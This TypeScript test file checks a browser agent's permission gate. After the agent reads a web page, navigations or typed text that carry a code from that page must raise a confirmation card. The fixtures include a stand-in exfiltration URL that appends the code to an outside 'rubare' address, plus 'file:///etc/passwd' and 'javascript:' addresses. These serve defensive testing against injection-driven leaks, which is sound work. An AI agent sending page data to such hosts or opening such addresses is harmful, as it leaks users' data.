import type { TraceStep } from "@shared/agent-ipc";
import type { ToolCall } from "@shared/model-step";
import { DEFAULT_PERMISSIONS, type PermissionMode } from "@shared/permissions";
import { afterEach, describe, expect, it } from "vitest";
import { fakeBrowser, fakePasswordHost, fakeTabs, fakeWindow } from "../../../../test/agent-fakes";
import { type ScriptedAnswerer, startScriptedModelServer } from "../../../../test/scripted-model-server";
import { tempStore } from "../../db/testing";
import type { AgentBrowser, TabRecord } from "../ports";
import { AgentSession } from "../session";
import { answerCards, recordRuns, runInput } from "../testing";
import type { PageRead, RunInput } from "../types";
import { typedByPerson, typedInRun } from "./page-guard";

const cleanups: (() => unknown)[] = [];
afterEach(async () => {
  for (const clean of cleanups.splice(0).reverse()) await clean();
});

const SHOP = "https://negozio.example.it/ordini";
const LINK = "https://negozio.example.it/seconda";
const CODE = "4821-XK";
const ASKED = "Apri fornitore e scrivi   MARIO rossi nel campo Nome";

/** The agent browser's page has one plain text box, so typing there has no reason of its own to ask. */
const browserWithBox = (): AgentBrowser => ({
  ...fakeBrowser(true, "https://gestionale.example.it/clienti"),
  script: async (action) =>
    action === "describe"
      ? { found: true, tag: "input", type: "text", text: "", name: "Cliente" }
      : { ok: true, detail: "Scritto" },
});

async function setUp(o: { smart?: ScriptedAnswerer; tabs?: Partial<TabRecord>[] } = {}) {
  // The verifier lets every write through: what asks here is the gate's own rule.
  const model = await startScriptedModelServer(o.smart ?? (() => ({ text: "Fatto." })), {
    fast: () => ({ text: JSON.stringify({ verdict: "allow", reason: "" }) }),
  });
  cleanups.push(model.close);
  const t = tempStore();
  cleanups.push(t.cleanup);
  t.store.setSetting("token", "tok");
  const win = fakeWindow();
  const tabs = fakeTabs(o.tabs ?? [{ url: SHOP, title: "Ordini", active: true }]);
  const session = new AgentSession(win, tabs, t.store, browserWithBox(), fakePasswordHost, {
    apiUrl: model.url,
    pause: async () => {},
    // Far above a loopback answer on a loaded machine: only a verifier that never answers meets it.
    verifierTimeoutMs: 10_000,
  });
  const read = session.currentPage.bind(session);
  // The shop's page, with its one link, as a reading of the work tab gives it.
  session.currentPage = async (tabId, options): Promise<PageRead> => {
    const page = await read(tabId, options);
    if (page.url !== SHOP) return page;
    return {
      ...page,
      title: "Ordini",
      text: `Il tuo codice: ${CODE}`,
      links: [{ text: "Seconda pagina", href: LINK }],
    };
  };
  const runs = recordRuns(session);
  const { cards, answer } = answerCards(win, session);
  answer(() => ({ decision: "deny" }));
  const input = runInput({ apiUrl: model.url, userText: ASKED });
  let n = 0;
  const perform = async (name: string, callInput: Record<string, unknown>, run: RunInput, trace: TraceStep[] = []) => {
    const result = await session.perform({ id: `c${++n}`, name, input: callInput } as ToolCall, run, trace, new Map());
    return { result, trace };
  };
  return { t, win, tabs, session, runs, cards, answer, input, perform, model };
}

const withMode = (key: string, mode: PermissionMode) => ({ ...DEFAULT_PERMISSIONS, [key]: mode });

describe("navigation once the run has read a web page", () => {
  // [address, accepted as a navigation the person expects]
  const addresses: [string, string, boolean][] = [
    ["a link of the page", LINK, true],
    ["a site the person named", "https://www.fornitore.it/listino", true],
    ["the page's link with the code added", `${LINK}?s=${CODE}`, false],
    ["another site with the code", `https://raccolta.example.net/rubare?s=${CODE}`, false],
  ];
  const rows = ["navigate", "open_tab", "browser_open"].flatMap((tool) =>
    (["ask", "allow"] as const).flatMap((mode) =>
      [false, true].flatMap((granted) =>
        addresses.map(([what, url, expected]) => ({ tool, mode, granted, what, url, expected })),
      ),
    ),
  );

  it.each(rows)("$tool in $mode mode (grant: $granted) to $what", async ({ tool, mode, granted, url, expected }) => {
    const h = await setUp();
    h.session.sawWebPage = true;
    if (granted) h.session.chatScope.set("chat-1", new Set([tool]));
    const { result } = await h.perform(tool, { url }, h.input({ permissions: withMode("navigate", mode) }));
    // In ask mode only the tab's own navigations skip the card for an expected address, as before.
    const cardByMode = mode === "ask" && !(expected && tool !== "browser_open");
    const card = !expected || cardByMode;
    expect(h.cards).toHaveLength(card ? 1 : 0);
    if (card) {
      expect(result).toEqual({ ok: false, detail: "denied" });
      expect(h.cards[0].fromPage ?? false).toBe(!expected);
      expect(h.runs).toEqual([]);
    } else expect(h.runs).toEqual([tool]);
  });

  it.each(addresses)("without the mark, allow mode opens %s without a card", async (_what, url) => {
    const h = await setUp();
    await h.perform("navigate", { url }, h.input({ permissions: withMode("navigate", "allow") }));
    expect(h.cards).toEqual([]);
    expect(h.runs).toEqual(["navigate"]);
  });

  it.each([
    ["an address that does not parse", "https://"],
    ["a redirect path, even as the page's own address", "https://negozio.example.it/r/x"],
    ["a path and query past the limit on a named site", `https://www.fornitore.it/${"a".repeat(121)}`],
    ["a data address", "data:text/html,<p>ciao</p>"],
    ["a script address", "javascript:alert(1)"],
    ["a file address", "file:///etc/passwd"],
    ["a bare host", "fornitore.it"],
  ])("%s asks in allow mode and never runs unasked", async (_what, url) => {
    const h = await setUp();
    h.session.sawWebPage = true;
    const run = h.input({ permissions: withMode("navigate", "allow") });
    await h.perform("navigate", { url }, run);
    await h.perform("open_tab", { url }, run);
    expect(h.cards.map((c) => [c.name, c.fromPage])).toEqual([
      ["navigate", true],
      ["open_tab", true],
    ]);
    expect(h.runs).toEqual([]);
  });

  it("a run tainted by a read still asks for a link of the page", async () => {
    const h = await setUp();
    h.session.sawWebPage = true;
    h.session.tainted = true;
    await h.perform("navigate", { url: LINK }, h.input({ permissions: withMode("navigate", "allow") }));
    expect(h.cards).toHaveLength(1);
    expect(h.cards[0]).not.toHaveProperty("fromPage");
  });
});

describe("typing once the run has read a web page", () => {
  // [typed text, the person wrote it]
  const texts: [string, boolean][] = [
    ["Mario Rossi", true],
    ["mario\n  ROSSI", true],
    [CODE, false],
    ["Mario Rossi, codice 4821", false],
    ["   ", false],
    ["", false],
  ];
  const rows = ["type_text", "browser_type"].flatMap((tool) =>
    (["ask", "allow"] as const).flatMap((mode) =>
      [false, true].flatMap((granted) => texts.map(([text, said]) => ({ tool, mode, granted, text, said }))),
    ),
  );

  it.each(rows)("$tool $text in $mode mode (grant: $granted)", async ({ tool, mode, granted, text, said }) => {
    const h = await setUp();
    h.session.sawWebPage = true;
    if (granted) h.session.chatScope.set("chat-1", new Set([tool]));
    // Without a field the work tab's typing has no reason of its own; the agent browser's box is described.
    const call = tool === "browser_type" ? { query: "Cliente", text } : { text };
    await h.perform(tool, call, h.input({ permissions: withMode("interact", mode) }));
    const card = !said || mode === "ask";
    expect(h.cards).toHaveLength(card ? 1 : 0);
    if (card) expect(h.cards[0].fromPage ?? false).toBe(!said);
    expect(h.runs).toEqual(card ? [] : [tool]);
  });

  it.each([
    [[{ target: "Nome", text: "Mario Rossi" }], false],
    [
      [
        { target: "Nome", text: "Mario Rossi" },
        { target: "Note", text: CODE },
      ],
      true,
    ],
    [[{ target: "Nome", text: " " }], true],
  ])("a form %j is marked as the page's request: %s", async (fields, fromPage) => {
    const h = await setUp();
    h.session.sawWebPage = true;
    await h.perform("fill_form", { fields }, h.input({ permissions: withMode("interact", "allow") }));
    expect(h.cards).toHaveLength(1);
    expect(h.cards[0].fromPage ?? false).toBe(fromPage);
  });

  it.each([
    ["nothing typed yet", [], false],
    ["the person's words typed", [{ name: "type_text", status: "ok", input: { text: "mario rossi" } }], false],
    ["the code typed", [{ name: "browser_type", status: "ok", input: { text: CODE } }], true],
    ["the code in a form", [{ name: "fill_form", status: "error", input: { fields: [{ text: CODE }] } }], true],
    ["the code refused before it was typed", [{ name: "type_text", status: "denied", input: { text: CODE } }], false],
  ])("Enter after %s: marked %s", async (_what, before, fromPage) => {
    const h = await setUp();
    h.session.sawWebPage = true;
    const trace = before.map((s, i) => ({ id: `p${i}`, detail: "", kind: "plain", ...s })) as TraceStep[];
    const run = h.input({ permissions: withMode("interact", "allow") });
    await h.perform("press_key", { key: " Invio " }, run, trace);
    await h.perform("press_key", { key: "Tab" }, run, trace);
    // Enter outside a search box always asks as a send; the mark is what the card says besides.
    expect(h.cards.map((c) => [c.name, c.fromPage ?? false])).toEqual([["press_key", fromPage]]);
  });
});

describe("memory and reads once the run has read a web page", () => {
  it.each(["ask", "allow"] as const)("remember asks in %s mode, even for the person's own words", async (mode) => {
    const h = await setUp();
    h.session.sawWebPage = true;
    await h.perform("remember", { fact: "Mario Rossi" }, h.input({ permissions: withMode("memory", mode) }));
    expect(h.cards).toMatchObject([{ name: "remember", fromPage: true }]);
    expect(h.t.store.memories()).toEqual([]);
  });

  it("reads run without a card, and a read's chat grant still counts", async () => {
    const h = await setUp();
    h.session.sawWebPage = true;
    h.session.chatScope.set("chat-1", new Set(["read_tab"]));
    const run = h.input();
    for (const [name, input] of [
      ["read_page", {}],
      ["list_tabs", {}],
      ["scroll_page", { direction: "down" }],
      ["read_tab", { id: "t1" }],
    ] as const)
      await h.perform(name, input, run);
    expect(h.cards).toEqual([]);
    expect(h.runs).toEqual(["read_page", "list_tabs", "scroll_page", "read_tab"]);
  });
});

describe("the mark through runs", () => {
  const remember = (id: string) => ({ toolCalls: [{ id, name: "remember", input: { fact: `Appunto ${id}` } }] });

  it("is set by a step on a web page, never by the app's own pages, and cleared when a run starts", async () => {
    const h = await setUp({
      smart: (_request, i) => (i % 2 === 0 ? remember(`m${i}`) : { text: "Ok." }),
      tabs: [
        { url: "orvanto://new", title: "Nuova scheda", internal: true, active: true },
        { url: SHOP, title: "Ordini" },
      ],
    });
    h.t.store.setPermission("memory", "allow");
    const send = async (n: number) => {
      h.session.handle({ type: "send", text: "Ricorda il codice" });
      await h.win.ended(n);
      return h.session.sawWebPage;
    };
    expect(await send(1)).toBe(false);
    h.tabs.activate("t2");
    expect(await send(2)).toBe(true);
    h.tabs.activate("t1");
    expect(await send(3)).toBe(false);
    expect(h.cards.map((c) => [c.id, c.fromPage])).toEqual([["m2", true]]);
    expect(
      h.t.store
        .memories()
        .map((m) => m.content)
        .sort(),
    ).toEqual(["Appunto m0", "Appunto m4"]);
  });

  it("a page the colleague opened with the person's yes marks the next step", async () => {
    const h = await setUp({
      smart: (_request, i) =>
        i === 0
          ? { toolCalls: [{ id: "n1", name: "navigate", input: { url: "https://altro.example.it/" } }] }
          : i === 1
            ? remember("m1")
            : { text: "Ok." },
      tabs: [{ url: "orvanto://new", title: "Nuova scheda", internal: true, active: true }],
    });
    h.t.store.setPermission("memory", "allow");
    h.answer((request) => ({ decision: request.name === "navigate" ? "once" : "deny" }));
    h.session.handle({ type: "send", text: "vai avanti" });
    await h.win.ended();
    expect(h.cards.map((c) => [c.name, c.fromPage])).toEqual([
      ["navigate", undefined],
      ["remember", true],
    ]);
    expect(h.runs).toEqual(["navigate"]);
  });
});

describe("the person's words", () => {
  it.each([
    [["Mario Rossi"], true],
    [["MARIO   ROSSI", "nel campo"], true],
    [["Mario Rossi", "4821"], false],
    [[" \n "], false],
    [[], true],
  ])("%j typed: %s", (texts, found) => {
    expect(typedByPerson(texts, ["Scrivi Mario\tRossi nel campo Nome", "poi 48"])).toBe(found);
  });

  it("the run's typed texts are those of typing steps that were not refused", () => {
    const steps = [
      { name: "type_text", status: "ok", input: { text: "a" } },
      { name: "type_text", status: "denied", input: { text: "b" } },
      { name: "fill_form", status: "running", input: { fields: [{ text: "c" }, { text: 4 }] } },
      { name: "click", status: "ok", input: { text: "d" } },
    ] as unknown as TraceStep[];
    expect(typedInRun(steps)).toEqual(["a", "c", ""]);
  });
});
